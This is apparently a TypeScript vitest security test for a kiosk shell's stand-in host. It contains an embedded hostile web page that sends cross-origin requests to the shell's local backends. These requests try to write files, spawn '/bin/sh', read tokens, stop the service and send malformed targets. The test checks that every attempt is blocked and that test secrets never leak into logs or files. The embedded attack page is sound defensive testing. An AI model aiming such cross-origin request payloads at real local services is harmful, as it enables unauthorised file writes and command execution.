// The stand-in host as an attacker meets it: a page of another origin in the shell's browser view
// tries every door of the stand-in's servers (the shell's host backends, the node service's content
// server and its test controls) and finds each closed; malformed request targets end none of them. Then the root page runs with a master
// password and a machine token, and neither shows in a panel row, a console line, a log record,
// an error text or a file of the sandbox.
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { CallRecord } from '../host/kernel/types';
import { NodeServiceControl, nodeServiceProgram, type NodeServiceState } from '../host/nodeService/program';
import { describeCall } from '../host/shell/panel';
import { alive, openShell, until, type ShellSession } from './chromium';
import { openRegisteredRoot, remoteApps } from './rootApp';

const MASTER_PASSWORD = 'Master-Pw-7f3a91';
const MACHINE_TOKEN = 'machine-token-c0ffee42';

/** What the attacker's page tries; it reports what it could see to its own server. */
const ATTACK = `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>A hostile site</title></head><body><script>
(async () => {
  const q = new URLSearchParams(location.search);
  const shell = q.get('shell'), service = q.get('service'), controls = q.get('controls');
  const results = {};
  const attempt = async (name, work) => {
    try { results[name] = await work(); } catch (e) { results[name] = 'blocked'; }
  };
  const command = (op, args) => JSON.stringify({ op, args, channel: 'attackerchannel01' });
  const simple = (url, body) => fetch(url, { method: 'POST', mode: 'no-cors', headers: { 'content-type': 'text/plain' }, body }).then((r) => r.type);
  results.bridge = typeof window._brevant;
  try { results.shell = typeof window.parent.brevantShell; } catch (e) { results.shell = 'blocked'; }
  await attempt('read the shell page for its token', () => fetch(shell).then((r) => r.text()));
  await attempt('write a file without preflight', () => simple(shell + '__host/files', command('writeText', ['/sdcard/pwned.txt', 'pwned'])));
  await attempt('write a file with a guessed token', () =>
    fetch(shell + '__host/files', { method: 'POST', headers: { 'X-Brevant-Token': 'guess', 'content-type': 'application/json' }, body: command('writeText', ['/sdcard/pwned2.txt', 'pwned']) }).then((r) => r.status));
  await attempt('spawn a shell', () => simple(shell + '__host/processes', command('spawn', [1, { kind: 'program', file: '/bin/sh', args: ['-c', 'echo pwned'], environment: {} }])));
  await attempt('listen to the events', () => new Promise((resolve) => {
    const events = new EventSource(shell + '__host/events?token=guess&channel=attackerchannel01');
    events.onmessage = () => { events.close(); resolve('message'); };
    events.onerror = () => { events.close(); resolve('error'); };
  }));
  await attempt('read the service state on its content server', () => fetch(service + '__control/state').then((r) => r.text()));
  await attempt('end the service from its content server', () => simple(service + '__control/exit', '{}'));
  await attempt('read the service state on its controls', () => fetch(controls + '__control/state', { method: 'POST' }).then((r) => r.text()));
  await attempt('read the service state with a guessed token', () =>
    fetch(controls + '__control/state', { method: 'POST', headers: { 'X-Brevant-Control-Token': 'guess' } }).then((r) => r.text()));
  await attempt('make the service call the root app', () => simple(controls + '__control/call', JSON.stringify({ method: 'brevant.updateConfiguration', params: ['pwned', { by: 'attacker' }] })));
  await attempt('end the service with an image', () => new Promise((resolve) => {
    const img = new Image();
    img.onload = () => resolve('loaded');
    img.onerror = () => resolve('error');
    img.src = controls + '__control/exit';
  }));
  await attempt('end the service without preflight', () => simple(controls + '__control/exit', '{"code":0}'));
  // Targets that are no plain path, as an <img> sends them to any loopback port.
  const image = (src) => new Promise((resolve) => {
    const img = new Image();
    img.onload = () => resolve('loaded');
    img.onerror = () => resolve('error');
    img.src = src;
  });
  for (const [name, origin] of [['shell', shell], ['service', service], ['controls', controls], ['content scripts', q.get('content')]]) {
    await attempt('malformed targets to the ' + name, async () =>
      (await Promise.all(['//', '///', '//@', '/%zz', '/a%'].map((target) => image(origin.slice(0, -1) + target)))).join());
  }
  await fetch('/report', { method: 'POST', body: JSON.stringify(results) });
})();
</script></body></html>`;

/** The attacker's own site: another origin than every stand-in server. */
function attackerSite(): Promise<{ origin: string; report: Promise<Record<string, unknown>>; close(): Promise<void> }> {
  let deliver!: (value: Record<string, unknown>) => void;
  const report = new Promise<Record<string, unknown>>((resolve) => (deliver = resolve));
  const server = http.createServer((req, res) => {
    if (req.method === 'POST' && req.url === '/report') {
      const chunks: Buffer[] = [];
      req.on('data', (c: Buffer) => chunks.push(c));
      req.on('end', () => {
        deliver(JSON.parse(Buffer.concat(chunks).toString('utf8')));
        res.writeHead(204).end();
      });
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(ATTACK);
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      const port = (server.address() as { port: number }).port;
      resolve({ origin: `http://127.0.0.1:${port}`, report, close: () => new Promise((done) => server.close(() => done())) });
    });
  });
}

/** Every file below a folder, with its text. */
function filesBelow(dir: string): Array<{ file: string; text: string }> {
  const out: Array<{ file: string; text: string }> = [];
  for (const entry of fs.readdirSync(dir, { withFileTypes: true })) {
    const full = path.join(dir, entry.name);
    if (entry.isDirectory()) out.push(...filesBelow(full));
    else if (entry.isFile()) out.push({ file: full, text: fs.readFileSync(full, 'latin1') });
  }
  return out;
}

describe('the stand-in host against a hostile page and for the kiosk\'s secrets', () => {
  const program = nodeServiceProgram({ controls: true });
  let s: ShellSession;
  let control: NodeServiceControl;
  let ready: NodeServiceState;
  const consoleLines: string[] = [];

  const remoteApp = async () => (await remoteApps(s.page))[0] ?? null;

  beforeAll(async () => {
    s = await openShell({ root: null, machine: { remoteApp: program, settings: { security: { masterPassword: MASTER_PASSWORD } } } });
    s.page.on('console', (message) => consoleLines.push(message.text()));
    s.page.on('pageerror', (error) => consoleLines.push(error.message));
    await openRegisteredRoot(s.page, { guid: 'guid-secure', token: MACHINE_TOKEN });
    control = await until(async () => {
      const p = await remoteApp();
      return p && p.status === 'running' ? NodeServiceControl.fromOutput(program, p.stdOut) : undefined;
    }, 'the node service and its controls');
    ready = await until(async () => {
      const state = await control.state();
      return state.ready ? state : undefined;
    }, 'the node service to be ready');
  });

  afterAll(async () => {
    await s?.close();
  });

  it('finds every door of the stand-in\'s ports closed to a page of another origin', async () => {
    const site = await attackerSite();
    try {
      await control.setPinging(false);
      const before = await control.state();
      const query = new URLSearchParams({ shell: s.server.url, service: `${control.origin}/`, controls: `${control.controlOrigin}/`, content: s.server.machine!.content.url('') });
      const viewId = await s.page.evaluate((url) => window.brevantShell!.openView({ url, left: 0, top: 0, width: 400, height: 300 }), `${site.origin}/attack.html?${query}`);
      const results = await site.report;
      expect(results).toEqual({
        bridge: 'undefined',
        shell: 'blocked',
        'read the shell page for its token': 'blocked',
        'write a file without preflight': 'opaque',
        'write a file with a guessed token': 'blocked',
        'spawn a shell': 'opaque',
        'listen to the events': 'error',
        'read the service state on its content server': 'blocked',
        'end the service from its content server': 'opaque',
        'read the service state on its controls': 'blocked',
        'read the service state with a guessed token': 'blocked',
        'make the service call the root app': 'opaque',
        'end the service with an image': 'error',
        'end the service without preflight': 'opaque',
        'malformed targets to the shell': 'error,error,error,error,error',
        'malformed targets to the service': 'error,error,error,error,error',
        'malformed targets to the controls': 'error,error,error,error,error',
        'malformed targets to the content scripts': 'error,error,error,error,error',
      });
      // What a blind request could have done, it did not: no file, no process, no call, no exit.
      const sandbox = s.server.machine!.sandbox.root;
      expect(filesBelow(sandbox).filter((f) => /pwned/.test(f.file) || f.text.includes('pwned') || f.text.includes('attacker'))).toEqual([]);
      const after = await control.state();
      expect(alive(ready.pid)).toBe(true);
      expect(after.pid).toBe(ready.pid);
      expect(after.received).toBe(before.received);
      // ... and every server still answers
      expect((await control.page('/index.html')).status).toBe(200);
      expect((await fetch(s.server.url + 'dist/brevant/brevant.js')).status).toBe(200);
      const calls = (await s.page.evaluate((id) => window.brevantShell!.log(undefined, id), viewId)) as CallRecord[];
      expect(calls).toEqual([]);
    } finally {
      await site.close();
    }
  });

  it('shows neither the master password nor the machine token in the panel, the console, the log or the sandbox', async () => {
    // the root page has read its settings and handed the service its configuration
    expect(ready.configuration).toMatchObject({ machineGuid: 'guid-secure', machineToken: '[redacted]' });
    const log = (await s.page.evaluate(() => window.brevantShell!.log())) as CallRecord[];
    expect(log.some((r) => r.method === 'system.process.writeStdInLine' && JSON.stringify(r.params).includes(MACHINE_TOKEN))).toBe(true);
    expect(log.some((r) => ['apps.current.config', 'brevant.settings', 'apps.config'].includes(r.method))).toBe(true);
    // a refused line to a process that is not running: the bridge's error text for it
    const thrown = await s.page.evaluate(
      ([rootId, line]) => {
        const frame = document.querySelector<HTMLIFrameElement>(`iframe[data-view-id="${rootId}"]`)!;
        // the root page's own object model, as its node-service link calls it
        const model = (frame.contentWindow as unknown as { _brevant: { objectModel: { callHostFunction(method: string, ...params: unknown[]): unknown } } })._brevant.objectModel;
        try {
          const id = model.callHostFunction('system.process.createNodeProcess', '/data/brevant/app/none.js', null, {}, false);
          model.callHostFunction('system.process.writeStdInLine', id, line);
          return 'not thrown';
        } catch (error) {
          return String(error);
        }
      },
      [await s.page.evaluate(() => window.brevantShell!.rootViewId), `AH23B4:{"id":1,"result":{"machineToken":"${MACHINE_TOKEN}"}}`] as const,
    );
    expect(thrown).toMatch(/^JsonRPC: '.*"\[redacted\]","\[redacted\]".*' caused an error: host: process \d+ is not running$/);

    // The panel has caught up with the kernel's log.
    await s.page.waitForFunction(
      (count) => (document.querySelector('#brevant-section-calls .count')?.textContent ?? '').startsWith(`(${count}`),
      (await s.page.evaluate(() => window.brevantShell!.kernel.log.total)) as number,
    );
    const panelText = await s.page.evaluate(() => document.getElementById('brevant-panel')!.textContent ?? '');
    // every row in full, as the panel writes it before clipping
    const rows = (await s.page.evaluate(() => window.brevantShell!.log())) as CallRecord[];
    const described = rows.map((r) => JSON.stringify(describeCall(r)));
    const records = await s.page.evaluate(() => JSON.stringify((window.brevantShell!.kernel as unknown as { hostLog: { records: unknown[] } }).hostLog.records));
    const service = await remoteApp();
    const serviceText = JSON.stringify([service?.stdOut, service?.stdErr, await control.received(), await control.state()]);
    const files = filesBelow(s.server.machine!.sandbox.root);
    expect(files.length).toBeGreaterThan(0);
    for (const secret of [MASTER_PASSWORD, MACHINE_TOKEN]) {
      expect([secret, 'panel', panelText.includes(secret)]).toEqual([secret, 'panel', false]);
      expect([secret, 'rows', described.filter((d) => d.includes(secret))]).toEqual([secret, 'rows', []]);
      expect([secret, 'console', consoleLines.filter((l) => l.includes(secret))]).toEqual([secret, 'console', []]);
      expect([secret, 'log', records.includes(secret)]).toEqual([secret, 'log', false]);
      expect([secret, 'service', serviceText.includes(secret)]).toEqual([secret, 'service', false]);
      expect([secret, 'files', files.filter((f) => f.text.includes(secret)).map((f) => f.file)]).toEqual([secret, 'files', []]);
      expect(thrown).not.toContain(secret);
    }
  });
});
